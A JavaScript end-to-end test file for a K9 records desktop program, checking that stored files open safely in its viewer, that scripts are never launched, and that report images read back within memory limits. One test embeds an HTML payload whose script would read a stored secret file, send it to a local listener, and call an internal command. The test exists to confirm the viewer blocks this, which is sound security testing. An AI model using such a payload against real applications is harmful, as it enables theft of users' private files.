// Stored files in the real program: "View" on a K9 log document, a
// certification file and a fundraiser file opens it in the viewer window (a
// PDF in the desktop's application, or a message in the page when the desktop
// has none; a script never leaves the program), each button showing the name the user
// picked; a file that the takeover left in an earlier store that must be kept
// opens too, and a file the viewer refuses brings a message saying why; a
// stored HTML file shows without running its script; and the back end reads a
// 16 MiB report image back quickly and without much memory.
import { test, describe, beforeEach, afterEach } from "node:test";
import assert from "node:assert/strict";
import { spawn } from "node:child_process";
import fs from "node:fs";
import http from "node:http";
import os from "node:os";
import path from "node:path";
import readline from "node:readline";
import { By } from "selenium-webdriver";
import { waitFor } from "./harness.mjs";
import { shownWindows } from "./display.mjs";
import { seen } from "./seen.mjs";
import { click, clickText, fill, goTo, invoke, newTeam, setValue, signedIn, sql, start, waitForText, writeFile } from "./steps.mjs";
// Pictures of one colour, large enough that the viewer fills its window with them.
import { solidPng } from "./png.mjs";

const blue = [20, 40, 220];
const green = [10, 170, 60];
const orange = [240, 140, 10];
const red = [200, 0, 0];

// The viewer's window is on the display, of a size to see the file in, and
// titled with what the web engine shows in it (for a picture its name and
// pixel size, read from the decoded image; for a page its title).
async function viewerShows(program, title, what) {
  try {
    return await waitFor(
      () => shownWindows().find((w) => title.test(w.title) && w.width >= 800 && w.height >= 600),
      20000,
      `${what} in the viewer`,
    );
  } catch (error) {
    const said = program.stderr().split("\n").filter((line) => /viewer|asset/.test(line));
    throw new Error(`${error.message}; windows: ${JSON.stringify(shownWindows())}; the program said: ${said.join(" / ")}`);
  }
}

// The button that the user sees with exactly this text: in the viewport, topmost at its centre.
async function visibleButton(program, text) {
  const xpath = `//button[normalize-space(.)=${JSON.stringify(text)}]`;
  const button = await waitFor(async () => (await program.driver.findElements(By.xpath(xpath)))[0], 10000, `button ${text}`);
  await program.driver.executeScript("arguments[0].scrollIntoView({ block: 'center' })", button);
  const topmost = await program.driver.executeScript(
    `const box = arguments[0].getBoundingClientRect();
     if (box.width === 0 || box.height === 0) return false;
     const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
     return hit !== null && arguments[0].contains(hit);`,
    button,
  );
  assert.equal(topmost, true, `${text} is seen`);
  return button;
}

describe("stored files open from their buttons", () => {
  let program;
  beforeEach(async () => {
    program = await start();
  });
  afterEach(async () => {
    await program?.stop();
    program = null;
  });

  test("View on a K9 log document, a certification file and a fundraiser file opens each; the buttons show the picked names", async () => {
    const token = await signedIn(program);
    const team = await newTeam(program, token, "Ann Lee", "Rex");
    const picked = path.join(program.dir, "picked");

    // A K9 log's document, attached as Quick Entry attaches it.
    const log = await invoke(program, "create_k9_training_log", {
      token,
      request: { team_id: team.id, training_date: "2026-03-02T09:15", performance_rating: "Pass", training_types: ["Tracking"] },
    });
    const document = writeFile(path.join(picked, "Bite Work Log.png"), solidPng(1600, 1200, blue));
    const attached = await invoke(program, "attach_k9_training_document", { token, trainingId: log.id, filePath: document, fileType: "photo" });
    assert.equal(path.basename(attached.photo_files), "Bite Work Log.png");
    await goTo(program, "/training");
    await setValue(program, "#log-month", "2026-03");
    await waitForText(program, "Training Records - March 2026");
    await (await visibleButton(program, "Bite Work Log.png")).click();
    await viewerShows(program, /Bite Work Log\.png.*1600.*1200/, "the K9 log's document");

    // A certification's file, picked in the form.
    const certificate = writeFile(path.join(picked, "Certificate 2026.png"), solidPng(1600, 1200, green));
    await clickText(program, "Annual Certifications");
    await clickText(program, "New Certification");
    await waitForText(program, "New Annual Certification");
    await setValue(program, "#cert-team", team.id);
    await setValue(program, "#cert-year", "2026");
    await setValue(program, "#cert-date", "2026-03-05");
    await fill(program, "#cert-agency", "USPCA");
    await click(program, "#cert-specialty-Tracking");
    program.answerDialogs([certificate]);
    await (await program.driver.findElement(By.css('[data-testid="cert-box-certificate"] button'))).click();
    await waitForText(program, "Certificate 2026.png");
    await clickText(program, "Save Certification", { inDialog: true });
    await waitFor(async () => (await program.driver.findElements(By.css('[data-testid="certification"]'))).length === 1, 10000, "the record");
    await (await visibleButton(program, "Certificate 2026.png")).click();
    await viewerShows(program, /Certificate 2026\.png.*1600.*1200/, "the certification file");

    // A fundraiser's files: a picture in the viewer, a PDF in the desktop's application.
    const gala = await invoke(program, "create_fundraiser", {
      token,
      request: { fundraiser_name: "Spring Gala", fundraiser_type: "Dinner", fundraiser_date: "2026-05-01", location: "Hall" },
    });
    const poster = writeFile(path.join(picked, "Gala Poster.png"), solidPng(1600, 1200, orange));
    await invoke(program, "upload_fundraiser_file", { token, request: { fundraiser_id: gala.id, title: "Poster", file_path: poster } });
    await goTo(program, `/fundraising/${gala.id}`);
    const card = await waitFor(
      async () => (await program.driver.findElements(By.xpath('//*[@data-testid="fundraiser-file"][contains(., "Gala Poster.png")]')))[0],
      15000,
      "the poster's card",
    );
    await program.driver.executeScript("arguments[0].scrollIntoView({ block: 'center' })", card);
    await card.findElement(By.xpath('.//button[normalize-space(.)="View"]')).click();
    await viewerShows(program, /Gala Poster\.png.*1600.*1200/, "the fundraiser's poster");

    const budget = writeFile(path.join(picked, "Budget.pdf"), "%PDF-1.4\n%%EOF\n");
    await invoke(program, "upload_fundraiser_file", { token, request: { fundraiser_id: gala.id, title: "Budget", file_path: budget } });
    await goTo(program, "/fundraising");
    await goTo(program, `/fundraising/${gala.id}`);
    const pdfCard = await waitFor(
      async () => (await program.driver.findElements(By.xpath('//*[@data-testid="fundraiser-file"][contains(., "Budget.pdf")]')))[0],
      15000,
      "the budget's card",
    );
    await program.driver.executeScript("arguments[0].scrollIntoView({ block: 'center' })", pdfCard);
    await pdfCard.findElement(By.xpath('.//button[normalize-space(.)="View"]')).click();
    // This display has no PDF application: the page says so, naming the kind and the folder the file is kept in.
    await waitFor(() => /no application of the desktop opens Budget\.pdf \(application\/pdf\)/.test(program.stderr()), 10000, "the PDF handed to the desktop");
    const notice = await seen(program, '[data-testid="stored-file-notice"]', "the message for the PDF");
    const said = await notice.getText();
    assert.match(said, /"Budget\.pdf" \(PDF document\) could not be opened: no application on this computer opens/);
    assert.match(said, /The file is kept in \/.*halvern_files\/\S+\.$/);
    await notice.findElement(By.css('button[aria-label="Dismiss"]')).click();
    await waitFor(async () => (await program.driver.findElements(By.css('[data-testid="stored-file-notice"]'))).length === 0, 5000, "the message dismissed");

    // A script attached as a file is never handed to the desktop: the page says why, and nothing is launched.
    const script = writeFile(path.join(picked, "setup.sh"), "#!/bin/sh\ntouch " + path.join(program.dir, "launched") + "\n");
    fs.chmodSync(script, 0o755);
    await invoke(program, "upload_fundraiser_file", { token, request: { fundraiser_id: gala.id, title: "Setup", file_path: script } });
    await goTo(program, "/fundraising");
    await goTo(program, `/fundraising/${gala.id}`);
    const scriptCard = await waitFor(
      async () => (await program.driver.findElements(By.xpath('//*[@data-testid="fundraiser-file"][contains(., "setup.sh")]')))[0],
      15000,
      "the script's card",
    );
    await program.driver.executeScript("arguments[0].scrollIntoView({ block: 'center' })", scriptCard);
    await scriptCard.findElement(By.xpath('.//button[normalize-space(.)="View"]')).click();
    const refused = await seen(program, '[data-testid="stored-file-notice"]', "the message for the script");
    assert.match(await refused.getText(), /"setup\.sh" \(.+\) was not opened: .*never programs or scripts\. The file is kept in /);
    assert.match(program.stderr(), /viewer: setup\.sh \(.+\) is no document kind; not handed to the desktop/);
    assert.doesNotMatch(program.stderr(), /setup\.sh opens in the desktop's application|no application of the desktop opens setup\.sh/);
    assert.equal(fs.existsSync(path.join(program.dir, "launched")), false, "the script never ran");
  });

  test("a file an earlier store must keep opens in the viewer, and a file the viewer refuses says why", async () => {
    const token = await signedIn(program);
    const team = await newTeam(program, token, "Ann Lee", "Rex");
    const log = await invoke(program, "create_k9_training_log", {
      token,
      request: { team_id: team.id, training_date: "2026-03-02T09:15", performance_rating: "Pass", training_types: ["Tracking"] },
    });
    // The store an earlier version kept in the folder the program starts
    // from, with a file over this store's size limit: the takeover leaves it.
    const left = writeFile(path.join(program.work, "halvern_files", "trainings", log.id, "Long Track.png"), solidPng(1600, 1200, red));
    fs.chmodSync(left, 0o600);
    const outside = writeFile(path.join(program.dir, "elsewhere", "Outside.png"), solidPng(1600, 1200, blue));
    assert.ok(fs.statSync(left).size > 200, "the picture is over the limit");
    sql(program, "INSERT OR REPLACE INTO app_settings (key, value) VALUES ('file_size_limit_bytes', '200')");
    sql(program, `UPDATE k9_training_logs SET photo_files = '${left.replaceAll("'", "''")},${outside.replaceAll("'", "''")}' WHERE id = '${log.id}'`);
    await program.stop();
    program = await start(program.dir);
    await signedIn(program);
    await waitFor(() => /must be kept/.test(program.stdout()), 15000, "the start's line that the earlier store must be kept");
    assert.equal(fs.existsSync(left), true);

    await goTo(program, "/training");
    await setValue(program, "#log-month", "2026-03");
    await waitForText(program, "Training Records - March 2026");
    await (await visibleButton(program, "Long Track.png")).click();
    await viewerShows(program, /Long Track\.png.*1600.*1200/, "the file the earlier store keeps");

    // A file in no folder the viewer shows: the page says so, and where it was asked for.
    await (await visibleButton(program, "Outside.png")).click();
    const notice = await seen(program, '[data-testid="stored-file-notice"]', "the message for the refused file");
    assert.match(
      await notice.getText(),
      /"Outside\.png" \(.+\) was not opened: it lies in none of the folders whose files are shown .*It was asked for in \/.*elsewhere\.$/,
    );
    assert.equal(shownWindows().some((w) => /Outside\.png/.test(w.title)), false, "no viewer for the refused file");
  });

  test("a stored HTML file shows without running its script, and reaches neither the program nor the network", async () => {
    let requests = 0;
    const listener = http.createServer((request, response) => {
      requests += 1;
      response.end("seen");
    });
    await new Promise((resolve) => listener.listen(0, "127.0.0.1", resolve));
    try {
      const token = await signedIn(program);
      const team = await newTeam(program, token, "Bo Diaz", "Max");
      const log = await invoke(program, "create_k9_training_log", {
        token,
        request: { team_id: team.id, training_date: "2026-03-03T10:00", performance_rating: "Pass", training_types: ["Tracking"] },
      });
      const secret = writeFile(path.join(program.home, ".halvern", "halvern_files", "reports", "r1", "secret.txt"), "secret");
      // Run before the body is drawn, the script would make the page green from its first picture,
      // read another stored file and send it away, and call the program.
      const html = `<!doctype html><html><head><title>Scene notes</title><script>
        document.title = "the script ran";
        document.write("<style>body { background: rgb(${green.join(",")}) !important; }</style>");
        fetch(${JSON.stringify("asset://localhost/" + encodeURIComponent(secret))}).then((r) => r.text())
          .then((t) => fetch("http://127.0.0.1:${listener.address().port}/leak?" + encodeURIComponent(t)));
        try { window.__HALVERN__.invoke("get_all_users", {}); } catch (e) {}
        </script></head><body style="margin:0;height:100vh;background:rgb(${red.join(",")})">
        <img src="http://127.0.0.1:${listener.address().port}/pixel" alt=""></body></html>`;
      const notes = writeFile(path.join(program.dir, "picked", "notes.html"), html);
      await invoke(program, "attach_k9_training_document", { token, trainingId: log.id, filePath: notes, fileType: "document" });

      await goTo(program, "/training");
      await setValue(program, "#log-month", "2026-03");
      await (await visibleButton(program, "notes.html")).click();
      // The picked name, then the title the page was written with: its script would have changed it first thing.
      await viewerShows(program, /^notes\.html - Scene notes$/, "the HTML file's page");
      assert.equal(requests, 0, "nothing reached the listener");
    } finally {
      listener.close();
    }
  });
});

describe("report images through the back end", () => {
  // How long the read takes is a benchmark's figure (halvern-command-bench); the test holds its memory.
  test("a 16 MiB report image reads back whole, its peak memory growing by at most four times the image", async () => {
    const dir = fs.mkdtempSync(path.join(os.tmpdir(), "halvern-headless-"));
    const home = path.join(dir, "home");
    fs.mkdirSync(home);
    const bin = path.join(path.dirname(process.env.HALVERN_BIN ?? path.join("..", "..", "build", "bin", "halvern")), "halvern-headless");
    const child = spawn(bin, [], {
      cwd: home,
      env: { ...process.env, HOME: home, XDG_DATA_HOME: path.join(home, "share"), HALVERN_DEFAULT_ACCOUNT_PASSWORD: "Stored-Files-42" },
      stdio: ["pipe", "pipe", "inherit"],
    });
    const pending = new Map();
    readline.createInterface({ input: child.stdout, crlfDelay: Infinity }).on("line", (line) => {
      // Answers are JSON objects; the program's log lines share the stream.
      if (!line.startsWith("{")) return;
      const message = JSON.parse(line);
      pending.get(message.id)?.(message);
      pending.delete(message.id);
    });
    let next = 0;
    const call = (cmd, args) =>
      new Promise((resolve) => {
        const id = String(++next);
        pending.set(id, resolve);
        child.stdin.write(JSON.stringify({ id, cmd, args }) + "\n");
      });
    const ok = async (cmd, args) => {
      const answer = await call(cmd, args);
      assert.ok("ok" in answer, `${cmd}: ${answer.err}`);
      return answer.ok;
    };
    const status = (key) => Number(new RegExp(`^${key}:\\s+(\\d+) kB`, "m").exec(fs.readFileSync(`/proc/${child.pid}/status`, "utf8"))[1]) * 1024;
    try {
      const { token } = await ok("login", { request: { username: "handler", password: "Stored-Files-42" } });
      const report = await ok("create_report", { token, request: { case_number: "C-16", report_types: ["detection"], content: "" } });
      const size = 16 * 1024 * 1024;
      const bytes = Buffer.alloc(size);
      for (let i = 0; i < size; i += 4) bytes.writeUInt32LE((i * 2654435761) >>> 0, i);
      const source = path.join(dir, "scene.jpg");
      fs.writeFileSync(source, bytes);
      const stored = await ok("upload_report_image", { token, request: { source_path: source, report_id: report.id } });

      // The peak is counted from here on.
      try {
        fs.writeFileSync(`/proc/${child.pid}/clear_refs`, "5");
      } catch {
        // without the reset the peak may include earlier calls: a stricter bound
      }
      const before = status("VmRSS");
      const started = process.hrtime.bigint();
      const address = await ok("read_report_image", { token, filePath: stored.path });
      const took = Number(process.hrtime.bigint() - started) / 1e6;
      const growth = status("VmHWM") - before;

      assert.ok(address.startsWith("data:image/jpeg;base64,"), address.slice(0, 40));
      assert.ok(Buffer.from(address.slice("data:image/jpeg;base64,".length), "base64").equals(bytes), "the image's own bytes");
      console.log(`read_report_image of 16 MiB: ${took.toFixed(0)} ms, peak memory growth ${(growth / 1048576).toFixed(1)} MiB`);
      assert.ok(growth <= 4 * size, `peak memory grew by ${growth} bytes`);
      // A report image past the upload bound is refused.
      fs.writeFileSync(source, Buffer.alloc(33 * 1024 * 1024));
      const refused = await call("upload_report_image", { token, request: { source_path: source, report_id: report.id } });
      assert.equal(refused.err, `Source file is larger than the limit of ${32 * 1024 * 1024} bytes`);
    } finally {
      child.stdin.end();
      await new Promise((resolve) => (child.exitCode !== null ? resolve() : child.on("exit", resolve)));
      fs.rmSync(dir, { recursive: true, force: true });
    }
  });
});
